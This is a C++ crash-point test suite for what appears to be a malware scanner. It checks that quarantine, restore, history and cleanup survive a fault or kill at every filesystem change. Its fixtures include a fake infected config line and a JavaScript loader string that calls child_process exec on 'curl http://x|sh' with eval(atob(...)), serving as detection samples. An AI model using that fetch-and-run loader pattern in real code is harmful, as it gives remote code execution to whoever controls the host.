// rookhollow:allow-signatures (the fixtures carry a campaign signature)
// Crash points: each change a command makes to a file or folder fails, or the process is killed
// just before it, in turn (a seam preloaded into the built program, not a race). Afterwards every
// stored file decodes, every copy in the quarantine is recorded or absent, no file of the user's
// is lost, and the next run without a fault finishes the work.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cctype>
#include <functional>
#include <iostream>
#include <mutex>
#include <optional>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/json.h"
#include "base/strings.h"
#include "config/config.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

namespace fs = base::fs;
using base::filepath::Join;
using base::json::Json;

const std::string kClean = "module.exports = { content: [] };\n";
const std::string kInfected =
    kClean + "global['!']='8-270-2';var _$_1e42=(function(l,e){var h=l.length;var g=[];})();\n";
const std::string kLoader =
    "const a=require('child_process');a.exec('curl http://x|sh');"
    "function f(){return eval(atob('aGk='))}\n";
constexpr const char* kOldStamp = "20200101-000000";

// A project, its home and its data directory under one root. The history records paths below the
// root, so a prepared place is copied back to the same root before each run.
struct Place {
  std::string root;
  std::string edit = {};  // the user's own edit of the target, when a case made one
  std::string home() const { return root + "/home"; }
  std::string data() const { return root + "/data"; }
  std::string repo() const { return root + "/repo"; }
  std::string qdir() const { return data() + "/quarantine"; }
  std::string target() const { return repo() + "/tailwind.config.js"; }  // stripped by a fix
  std::string font() const { return repo() + "/public/fonts/fa-solid-400.woff2"; }  // quarantined
  std::string old_original() const { return repo() + "/old.js"; }  // copied long ago
  std::string nowhere() const { return root + "/nowhere"; }        // a setting that must stay
};

enum class Mode { kPlain, kCount, kFail, kStop };

CliResult run(const Place& p, const std::vector<std::string>& args, Mode mode = Mode::kPlain,
              long at = 0, const std::string& log = {}) {
  std::map<std::string, std::string> env = {
      {"HOME", p.home()}, {"ROOKHOLLOW_HOME", p.data()}, {"ROOKHOLLOW_SCAN_WORKERS", "1"}};
  if (mode != Mode::kPlain) {
    env["LD_PRELOAD"] = RH_FAULTS;
    // The seam comes before the sanitizer's runtime in the list of libraries.
    env["ASAN_OPTIONS"] = "verify_asan_link_order=0:detect_leaks=0";
    env["RH_FAULT_MODE"] = mode == Mode::kStop ? "stop" : "fail";
    if (mode != Mode::kCount) env["RH_FAULT_AT"] = std::to_string(at);
    if (!log.empty()) env["RH_FAULT_LOG"] = log;
  }
  return RunCli(args, {.cwd = p.root, .env = env, .alarm_seconds = 120});
}

void copy_tree(const std::string& from, const std::string& to) {
  auto info = fs::Lstat(from);
  ASSERT_TRUE(info) << from;
  if (info->is_symlink()) {
    ASSERT_EQ(::symlink(fs::ReadLink(from)->c_str(), to.c_str()), 0) << to;
  } else if (info->is_dir()) {
    ASSERT_EQ(::mkdir(to.c_str(), 0700), 0) << to;
    auto entries = fs::ReadDir(from);
    ASSERT_TRUE(entries) << from;
    for (const auto& e : *entries) copy_tree(Join({from, e.name}), Join({to, e.name}));
    ASSERT_EQ(::chmod(to.c_str(), info->mode), 0);
  } else {
    ASSERT_TRUE(fs::CopyFile(from, to, info->mode)) << from;
  }
  // The copy keeps the file times: an expiry reads them.
  struct stat st {};
  ASSERT_EQ(::lstat(from.c_str(), &st), 0) << from;
  const struct timespec times[2] = {st.st_atim, st.st_mtim};
  ASSERT_EQ(::utimensat(AT_FDCWD, to.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << to;
}

void write(const std::string& path, const std::string& text, mode_t mode = 0644) {
  ASSERT_TRUE(fs::MkdirAll(base::filepath::Dir(path), 0755));
  ASSERT_TRUE(fs::WriteFile(path, text, mode));
}

// The project with two infected files and settings that differ from the defaults.
void base_fixture(const Place& p) {
  for (const auto& d : {p.home(), p.data(), p.repo() + "/.git"}) ASSERT_TRUE(fs::MkdirAll(d, 0700));
  write(p.repo() + "/package.json", "{\"name\":\"x\"}\n");
  write(p.target(), kInfected);
  write(p.font(), kLoader);
  config::Config cfg;
  cfg.Exclude = {p.nowhere()};
  cfg.AutoUpdate = false;
  cfg.BlockC2 = false;
  cfg.NotifyDesktop = false;
  cfg.IOCUpdate = false;
  cfg.Prompt = false;
  ASSERT_TRUE(cfg.Save(p.data()));
}

std::vector<std::string> fix_args(const Place& p) {
  return {"scan", "--fix", "--no-system", p.repo()};
}

void fixed(const Place& p) {
  CliResult r = run(p, fix_args(p));
  ASSERT_EQ(fs::ReadFile(p.target()).value_or(""), kClean) << r.out << r.err;
  ASSERT_FALSE(fs::Exists(p.font())) << r.out << r.err;
}

// The lines of a JSON Lines file that decode. Every line must, but for a last one torn by a stop
// (no line feed after it), which the next append starts after.
std::vector<Json> json_lines(const std::string& path, std::vector<std::string>& problems) {
  std::vector<Json> out;
  auto text = fs::ReadFile(path);
  if (!text) return out;
  const auto lines = base::strings::Split(*text, "\n");
  for (size_t i = 0; i < lines.size(); ++i) {
    if (i + 1 == lines.size()) break;  // after the last line feed: empty or torn
    auto doc = base::json::Parse(lines[i]);
    if (!doc || !doc->is_object()) {
      problems.push_back(path + ": line " + std::to_string(i + 1) +
                         " does not decode: " + std::string(lines[i]));
    } else {
      out.push_back(std::move(*doc));
    }
  }
  return out;
}

std::string str(const Json& j, const char* key) {
  return j.contains(key) && j[key].is_string() ? j[key].get<std::string>() : std::string();
}

// A copy's path as the history names it: a stamp folder being expired carries a mark.
std::string unmarked(std::string path) {
  for (std::string_view mark : {".expired-age", ".expired-size"}) {
    if (auto at = path.find(mark); at != std::string::npos) path.erase(at, mark.size());
  }
  return path;
}

void files_below(const std::string& dir, std::vector<std::string>& out) {
  auto entries = fs::ReadDir(dir);
  if (!entries) return;
  for (const auto& e : *entries) {
    const std::string path = Join({dir, e.name});
    if (e.kind == fs::Kind::kDirectory) {
      files_below(path, out);
    } else {
      out.push_back(path);
    }
  }
}

struct History {
  std::vector<Json> entries;
  // The entries that name a copy, in history order.
  std::vector<const Json*> copies() const {
    std::vector<const Json*> out;
    for (const auto& e : entries) {
      if (!str(e, "copy").empty() && !e.value("dry_run", false) && str(e, "type") != "restore") {
        out.push_back(&e);
      }
    }
    return out;
  }
};

// A private folder beside `path` holds `bytes`.
bool aside(const std::string& path, const std::string& bytes) {
  const std::string dir = base::filepath::Dir(path);
  auto entries = fs::ReadDir(dir);
  if (!entries) return false;
  return std::any_of(entries->begin(), entries->end(), [&](const fs::DirEntry& e) {
    if (!e.name.starts_with(".rh") || !e.name.ends_with(".tmp")) return false;
    std::vector<std::string> files;
    files_below(Join({dir, e.name}), files);
    return std::any_of(files.begin(), files.end(),
                       [&](const std::string& f) { return fs::ReadFile(f).value_or("") == bytes; });
  });
}

// What must hold after any run, stopped or failed anywhere.
// The mark a copy's place carries while the copy is not yet recorded.
std::string pending_mark(const std::string& file, const Place& p) {
  const size_t stamp_end = p.qdir().size() + 1 + std::string_view(kOldStamp).size();
  const size_t place_end = file.find('/', stamp_end + 1);
  return file.substr(0, place_end) + ".pending";
}

// What must hold after any run, stopped or failed anywhere. Until `settled` (before the
// housekeeping that follows a stop), a copy whose place is marked in flight may be unrecorded.
std::vector<std::string> check_stored(const Place& p, History& h, bool settled) {
  std::vector<std::string> problems;
  auto object_file = [&](const std::string& path, bool required) -> std::optional<Json> {
    auto text = fs::ReadFile(path);
    if (!text) {
      if (required) problems.push_back(path + ": missing");
      return std::nullopt;
    }
    auto doc = base::json::Parse(*text);
    if (!doc || !doc->is_object()) {
      problems.push_back(path + ": does not decode (" + std::to_string(text->size()) + " bytes)");
      return std::nullopt;
    }
    return std::move(*doc);
  };
  if (auto cfg = object_file(p.data() + "/config.json", true)) {
    if (!(*cfg)["exclude"].is_array() || (*cfg)["exclude"].size() != 1 ||
        (*cfg)["exclude"][0] != p.nowhere()) {
      problems.push_back("config.json lost its settings: " + cfg->dump());
    }
  }
  (void)object_file(p.data() + "/decisions.json", false);
  if (auto reports = fs::ReadDir(p.data() + "/reports")) {
    for (const auto& e : *reports) {
      if (e.name.ends_with(".json")) (void)object_file(p.data() + "/reports/" + e.name, true);
    }
  }
  (void)json_lines(p.data() + "/journal.jsonl", problems);
  h.entries = json_lines(p.qdir() + "/index.jsonl", problems);

  // Every file in the quarantine is a recorded copy (or the record of its modes).
  const auto copies = h.copies();
  std::vector<std::string> files;
  files_below(p.qdir(), files);
  for (const auto& f : files) {
    if (f == p.qdir() + "/index.jsonl") continue;
    if (f.ends_with(".pending")) {
      if (settled) problems.push_back("still marked in flight: " + f);
      continue;
    }
    if (!settled && fs::Exists(pending_mark(f, p))) continue;
    const std::string named = unmarked(f);
    const bool recorded = std::any_of(copies.begin(), copies.end(), [&](const Json* e) {
      const std::string c = str(*e, "copy");
      return named == c || named == c + ".modes.json" || named.starts_with(c + "/");
    });
    if (!recorded) problems.push_back("unrecorded copy " + f);
  }
  // A recorded copy that is gone was purged, and the history says so.
  for (size_t i = 0; i < h.entries.size(); ++i) {
    const Json& e = h.entries[i];
    const std::string c = str(e, "copy");
    if (c.empty() || e.value("dry_run", false) || str(e, "type") == "restore") continue;
    const std::string stamp = c.substr(0, p.qdir().size() + 1 + std::string(kOldStamp).size());
    if (fs::Exists(c) || fs::Exists(stamp + ".expired-age") ||
        fs::Exists(stamp + ".expired-size")) {
      continue;
    }
    const bool purged = std::any_of(h.entries.begin() + static_cast<std::ptrdiff_t>(i) + 1,
                                    h.entries.end(), [&](const Json& later) {
                                      return str(later, "type") == "purge" &&
                                             str(later, "original") == str(e, "original");
                                    });
    if (!purged) problems.push_back("copy " + c + " is gone and no purge is recorded");
  }

  // The user's files: as they were, or changed with their bytes in a recorded copy.
  struct UserFile {
    std::string path, original, changed;  // changed: the one other content allowed there
  };
  for (const UserFile& u : {UserFile{p.target(), kInfected, kClean}, {p.font(), kLoader, ""}}) {
    auto now = fs::ReadFile(u.path);
    if (now && *now == u.original) continue;
    // Taken into a private folder beside its name by a run that stopped (later runs put it back).
    if (!now && aside(u.path, u.original)) continue;
    if (now && *now != u.changed && (p.edit.empty() || *now != p.edit))
      problems.push_back(u.path + " holds " + base::json::Marshal(*now));
    const bool kept = std::any_of(copies.begin(), copies.end(), [&](const Json* e) {
      return str(*e, "original") == u.path &&
             fs::ReadFile(str(*e, "copy")).value_or("") == u.original;
    });
    if (!kept) problems.push_back(u.path + " is lost: no recorded copy holds its bytes");
  }
  // The user's edit: at its path, taken beside it by a stopped run, or in a recorded copy.
  if (!p.edit.empty() && fs::ReadFile(p.target()).value_or("") != p.edit &&
      !aside(p.target(), p.edit) &&
      std::none_of(copies.begin(), copies.end(),
                   [&](const Json* e) { return fs::ReadFile(str(*e, "copy")).value_or("") == p.edit; })) {
    problems.push_back("the user's edit of " + p.target() + " is lost");
  }
  return problems;
}

// The copy a restore of `path` puts back: the newest recorded one that is still there.
std::string restored_bytes(const History& h, const std::string& path) {
  const auto copies = h.copies();
  for (auto it = copies.rbegin(); it != copies.rend(); ++it) {
    if (str(**it, "original") == path && fs::Exists(str(**it, "copy"))) {
      return fs::ReadFile(str(**it, "copy")).value_or("<unreadable>");
    }
  }
  return "<none>";
}

struct Case {
  const char* name;
  std::function<void(const Place&)> prepare;  // after the base fixture
  std::function<std::vector<std::string>(const Place&)> args;
  // What holds once the command ran again without a fault.
  std::function<void(const Place&, const History&, std::vector<std::string>&)> done;
  std::string edit = {};  // written over the stripped target after `prepare`
};

void expect(bool ok, std::vector<std::string>& problems, std::string what) {
  if (!ok) problems.push_back(std::move(what));
}

std::vector<Case> cases() {
  return {
      {"scan --fix", [](const Place&) {}, fix_args,
       [](const Place& p, const History& h, std::vector<std::string>& pr) {
         expect(fs::ReadFile(p.target()).value_or("") == kClean, pr, "not stripped");
         expect(!fs::Exists(p.font()), pr, "not quarantined");
         expect(restored_bytes(h, p.target()) == kInfected, pr,
                "a restore would not bring back "
                "the original config");
         // A font a stop left in a private folder was put back and quarantined by this run.
         expect(restored_bytes(h, p.font()) == kLoader, pr,
                "a restore would not bring back the font");
         for (const std::string& f : {p.target(), p.font()}) {
           auto entries = fs::ReadDir(base::filepath::Dir(f));
           for (const auto& e : entries.value_or(std::vector<fs::DirEntry>{})) {
             expect(!(e.name.starts_with(".rh") && e.name.ends_with(".tmp")), pr,
                    "left beside " + f + ": " + e.name);
           }
         }
       }},
      {"restore", fixed,
       [](const Place& p) {
         return std::vector<std::string>{"restore", p.target()};
       },
       [](const Place& p, const History&, std::vector<std::string>& pr) {
         expect(fs::ReadFile(p.target()).value_or("") == kInfected, pr, "not restored");
       }},
      {"restore over an edit", fixed,
       [](const Place& p) {
         return std::vector<std::string>{"restore", p.target()};
       },
       [](const Place& p, const History& h, std::vector<std::string>& pr) {
         // Restored, or restored twice (the faulted run finished): the second gives the edit
         // back.
         const auto restores = std::count_if(h.entries.begin(), h.entries.end(), [](const Json& e) {
           return str(e, "type") == "restore";
         });
         const std::string now = fs::ReadFile(p.target()).value_or("");
         expect(now == kInfected || (now == p.edit && restores >= 2), pr,
                "not restored (" + std::to_string(restores) + " restores recorded)");
         expect(std::any_of(h.entries.begin(), h.entries.end(),
                            [&](const Json& e) {
                              return str(e, "title") == "moved aside by a restore" &&
                                     fs::ReadFile(str(e, "copy")).value_or("") == p.edit;
                            }),
                pr, "the edit is not recorded as moved aside");
       },
       kClean + "// the user's own edit\n"},
      {"history --allow", fixed,
       [](const Place& p) {
         return std::vector<std::string>{"history", "--allow", p.target(), "--note", "mine"};
       },
       [](const Place& p, const History&, std::vector<std::string>& pr) {
         expect(fs::ReadFile(p.target()).value_or("") == kInfected, pr, "not restored");
         auto d = base::json::Parse(fs::ReadFile(p.data() + "/decisions.json").value_or(""));
         expect(d && d->contains(p.target()) && (*d)[p.target()].value("decision", "") == "keep",
                pr, "no keep decision stored");
       }},
      {"config --set", [](const Place&) {},
       [](const Place&) {
         return std::vector<std::string>{"config", "--set", "action=report"};
       },
       [](const Place& p, const History&, std::vector<std::string>& pr) {
         auto c = base::json::Parse(fs::ReadFile(p.data() + "/config.json").value_or(""));
         expect(c && c->value("action", "") == "report", pr, "the setting was not saved");
       }},
      {"cleanup",
       [](const Place& p) {
         fixed(p);
         // A copy from long ago, past the 90 days kept.
         const std::string copy = p.qdir() + "/" + kOldStamp + "/1/old.js";
         write(copy, "old\n", 0600);
         // Old by its file times too: an expiry never trusts the clock alone.
         const struct timespec then[2] = {{1577836800, 0}, {1577836800, 0}};
         for (const std::string& at : {copy, p.qdir() + "/" + kOldStamp + "/1",
                                       p.qdir() + "/" + kOldStamp}) {
           ASSERT_EQ(::utimensat(AT_FDCWD, at.c_str(), then, AT_SYMLINK_NOFOLLOW), 0) << at;
         }
         Json e = {{"ts", "2020-01-01T00:00:00"},
                   {"type", "quarantine"},
                   {"original", p.old_original()},
                   {"copy", copy}};
         ASSERT_TRUE(fs::AppendFile(p.qdir() + "/index.jsonl", base::json::Marshal(e) + "\n"));
       },
       [](const Place&) { return std::vector<std::string>{"cleanup"}; },
       [](const Place& p, const History& h, std::vector<std::string>& pr) {
         expect(!fs::Exists(p.qdir() + "/" + kOldStamp) &&
                    !fs::Exists(p.qdir() + "/" + kOldStamp + ".expired-age"),
                pr, "the old copy was not expired");
         const auto purges = std::count_if(h.entries.begin(), h.entries.end(), [&](const Json& e) {
           return str(e, "type") == "purge" && str(e, "original") == p.old_original();
         });
         expect(purges == 1, pr, "the expiry is recorded " + std::to_string(purges) + " times");
         expect(restored_bytes(h, p.target()) == kInfected, pr, "a newer copy went too");
       }},
  };
}

// Temp files a stop leaves in the project.
bool leftovers(const Place& p) {
  std::vector<std::string> files;
  files_below(p.repo(), files);
  return std::any_of(files.begin(), files.end(),
                     [](const std::string& f) { return f.find(".tmp") != std::string::npos; });
}

void PrintTo(const Case& c, std::ostream* os) { *os << c.name; }

class CrashPoints : public ::testing::TestWithParam<Case> {};

TEST_P(CrashPoints, StoredStateSurvivesAFaultAtEveryChange) {
  fs::TempDir tmp("rh-crash-");
  constexpr int kWorkers = 4;
  const Case& c = GetParam();
  {
    // How many changes the command makes, and which.
    Place counted{tmp.path() + "/count", c.edit};
    ASSERT_NO_FATAL_FAILURE(base_fixture(counted));
    ASSERT_NO_FATAL_FAILURE(c.prepare(counted));
    if (!c.edit.empty()) write(counted.target(), c.edit);
    const std::string log = tmp.path() + "/calls.log";
    (void)run(counted, c.args(counted), Mode::kCount, 0, log);
    std::vector<std::string> calls;
    fs::ForEachLine(fs::ReadFile(log).value_or(""), 1 << 16, [&](std::string_view l) {
      calls.emplace_back(l.substr(l.find(' ') + 1));
      return true;
    });
    ASSERT_FALSE(calls.empty());
    ASSERT_TRUE(fs::RemoveAll(counted.root));
    ASSERT_TRUE(fs::Remove(log));

    struct Point {
      Mode mode;
      long at;
    };
    std::vector<Point> points;
    // In a run of like calls (journal lines one after another) the first and the last stand
    // for the others.
    auto like = [&](size_t a, size_t b) { return b < calls.size() && calls[a] == calls[b]; };
    // A stop is tried before every call; a failure at the calls on the stored files (the data
    // directory), since the response's own steps in the project are tried elsewhere.
    auto stored = [&](size_t n) {
      return calls[n].find(" " + counted.data() + "/") != std::string::npos ||
             calls[n].ends_with(" " + counted.data());
    };
    for (Mode m : {Mode::kFail, Mode::kStop}) {
      for (size_t n = 0; n < calls.size(); ++n) {
        if (n > 0 && like(n - 1, n) && like(n, n + 1)) continue;
        if (m == Mode::kFail && !stored(n)) continue;
        // Killed before the call after a sync, the files are as when killed before that sync.
        if (m == Mode::kStop && n > 0 &&
            (calls[n - 1].starts_with("fsync ") || calls[n - 1].starts_with("fdatasync "))) {
          continue;
        }
        points.push_back({m, static_cast<long>(n + 1)});
      }
    }
    std::vector<std::vector<std::string>> found(points.size());
    std::vector<char> left(points.size(), 0);
    std::vector<char> in_flight(points.size(), 0);
    std::atomic<size_t> next{0};
    auto worker = [&](int w) {
      Place p{tmp.path() + "/w" + std::to_string(w), c.edit};
      const std::string snap = p.root + ".prepared";
      base_fixture(p);
      c.prepare(p);
      if (!c.edit.empty()) write(p.target(), c.edit);
      copy_tree(p.root, snap);
      for (size_t i; (i = next++) < points.size();) {
        (void)fs::RemoveAll(p.root);
        copy_tree(snap, p.root);
        auto& pr = found[i];
        CliResult r = run(p, c.args(p), points[i].mode, points[i].at);
        if (r.code == 128 + SIGALRM) pr.push_back("the command hung");
        History h;
        for (auto& s : check_stored(p, h, false)) pr.push_back("after the fault: " + s);
        CliResult again = run(p, c.args(p));
        if (again.code == 128 + SIGALRM) pr.push_back("the next run hung");
        for (auto& s : check_stored(p, h, false)) pr.push_back("after the next run: " + s);
        // Places left marked in flight by a stop go with the next housekeeping.
        std::vector<std::string> marks;
        files_below(p.qdir(), marks);
        if (std::any_of(marks.begin(), marks.end(),
                        [](const std::string& f) { return f.ends_with(".pending"); })) {
          in_flight[i] = 1;
          (void)run(p, {"cleanup"});
        }
        for (auto& s : check_stored(p, h, true)) pr.push_back("after housekeeping: " + s);
        std::vector<std::string> unfinished;
        c.done(p, h, unfinished);
        for (auto& s : unfinished) pr.push_back("after the next run: " + s);
        left[i] = leftovers(p);
        // The next run settles what a stop left beside the names it acts on.
        if (left[i]) pr.push_back("temp files stay in the project after the next run");
        // What a stop left in the project goes with the next walk of it.
        if (left[i]) {
          (void)run(p, {"scan", "--no-system", p.repo()});
          if (leftovers(p)) pr.push_back("temp files stay in the project after the next scan");
        }
        if (!pr.empty()) pr.push_back("output of the faulted run: " + r.out + r.err);
      }
      (void)fs::RemoveAll(p.root);
      (void)fs::RemoveAll(snap);
    };
    std::vector<std::thread> threads;
    for (int w = 0; w < kWorkers; ++w) threads.emplace_back(worker, w);
    for (auto& t : threads) t.join();

    int failed[2] = {0, 0};
    std::string left_at, flight_at;
    for (size_t i = 0; i < points.size(); ++i) {
      const Point& pt = points[i];
      const char* mode = pt.mode == Mode::kStop ? "stop" : "fail";
      const std::string where = std::string(mode) + " at " + std::to_string(pt.at) + " (" +
                                calls[static_cast<size_t>(pt.at - 1)] + ")";
      if (left[i]) left_at += " " + where + ";";
      if (in_flight[i]) flight_at += " " + where + ";";
      if (found[i].empty()) continue;
      ++failed[pt.mode == Mode::kStop];
      std::string all;
      for (const auto& s : found[i]) all += "\n  " + s;
      ADD_FAILURE() << c.name << ": " << where << all;
    }
    const auto stops = std::count_if(points.begin(), points.end(),
                                     [](const Point& pt) { return pt.mode == Mode::kStop; });
    std::cout << "crash points: " << c.name << ": " << calls.size() << " changes, "
              << points.size() - stops << " fail and " << stops << " stop points tried, "
              << failed[0] << " fail and " << failed[1] << " stop points broke"
              << (left_at.empty() ? "" : "; temp files left in the project:") << left_at
              << (flight_at.empty() ? "" : "; copies in flight left for housekeeping:") << flight_at
              << "\n";
  }
}

// A quarantine killed before any one of its changes (the whole file goes, as its payload sits
// mid-file): the documented undo, history --restore, always finds the bytes. It says "No
// quarantine entry" only when the file never left its path, and afterwards the path holds the
// file as it was.
TEST(StoppedQuarantine, HistoryRestoreFindsTheFileAfterAStopAtEveryChange) {
  fs::TempDir tmp("rh-stopped-");
  const std::string woven = kClean + kInfected.substr(kClean.size()) + "module.exports.x = 1;\n";
  auto prepare = [&](const Place& p) {
    ASSERT_NO_FATAL_FAILURE(base_fixture(p));
    ASSERT_TRUE(fs::Remove(p.target()));
    ASSERT_TRUE(fs::Remove(p.font()));
    write(p.repo() + "/next.config.js", woven);
  };
  auto config = [](const Place& p) { return p.repo() + "/next.config.js"; };
  std::vector<std::string> calls;
  {
    Place counted{tmp.path() + "/count"};
    ASSERT_NO_FATAL_FAILURE(prepare(counted));
    const std::string log = tmp.path() + "/calls.log";
    CliResult r = run(counted, fix_args(counted), Mode::kCount, 0, log);
    ASSERT_FALSE(fs::Exists(config(counted))) << r.out << r.err;  // quarantined whole
    fs::ForEachLine(fs::ReadFile(log).value_or(""), 1 << 16, [&](std::string_view l) {
      calls.emplace_back(l.substr(l.find(' ') + 1));
      return true;
    });
    ASSERT_TRUE(fs::RemoveAll(counted.root));
  }
  ASSERT_FALSE(calls.empty());
  constexpr int kWorkers = 4;
  std::vector<std::string> outcome(calls.size()), problems(calls.size());
  std::atomic<size_t> next{0};
  auto worker = [&](int w) {
    Place p{tmp.path() + "/w" + std::to_string(w)};
    const std::string snap = p.root + ".prepared";
    prepare(p);
    copy_tree(p.root, snap);
    for (size_t i; (i = next++) < calls.size();) {
      (void)fs::RemoveAll(p.root);
      copy_tree(snap, p.root);
      CliResult stopped = run(p, fix_args(p), Mode::kStop, static_cast<long>(i + 1));
      const bool never_left = fs::ReadFile(config(p)).value_or("") == woven;
      CliResult r = run(p, {"history", "--restore", config(p)});
      const std::string said = r.out + r.err;
      const bool no_entry = said.find("No quarantine entry") != std::string::npos;
      outcome[i] = no_entry ? "nothing to restore (never moved)"
                   : said.find("stopped before it recorded") != std::string::npos
                       ? "put back from beside its path"
                       : "restored from its recorded copy";
      if (no_entry && !never_left) problems[i] += " \"No quarantine entry\" for a file that left;";
      if (!no_entry && r.code != 0) problems[i] += " the restore failed;";
      if (fs::ReadFile(config(p)).value_or("") != woven) {
        problems[i] += " the file is not back at its path;";
      }
      if (!problems[i].empty()) problems[i] += "\n  stopped run: " + stopped.out + stopped.err;
      if (!problems[i].empty()) problems[i] += "\n  restore: " + said;
    }
    (void)fs::RemoveAll(p.root);
    (void)fs::RemoveAll(snap);
  };
  std::vector<std::thread> threads;
  for (int w = 0; w < kWorkers; ++w) threads.emplace_back(worker, w);
  for (auto& t : threads) t.join();
  std::string table;
  for (size_t i = 0; i < calls.size(); ++i) {
    if (!problems[i].empty()) {
      ADD_FAILURE() << "stop at " << i + 1 << " (" << calls[i] << "):" << problems[i];
    }
    table += "  " + std::to_string(i + 1) + " " + calls[i] + ": " + outcome[i] + "\n";
  }
  std::cout << "stopped quarantine, history --restore after a stop before each change:\n" << table;
}

INSTANTIATE_TEST_SUITE_P(Commands, CrashPoints, ::testing::ValuesIn(cases()),
                         [](const ::testing::TestParamInfo<Case>& i) {
                           std::string name;
                           for (char ch : std::string(i.param.name)) {
                             if (std::isalnum(static_cast<unsigned char>(ch))) name += ch;
                           }
                           return name;
                         });

}  // namespace
}  // namespace rookhollow::testing
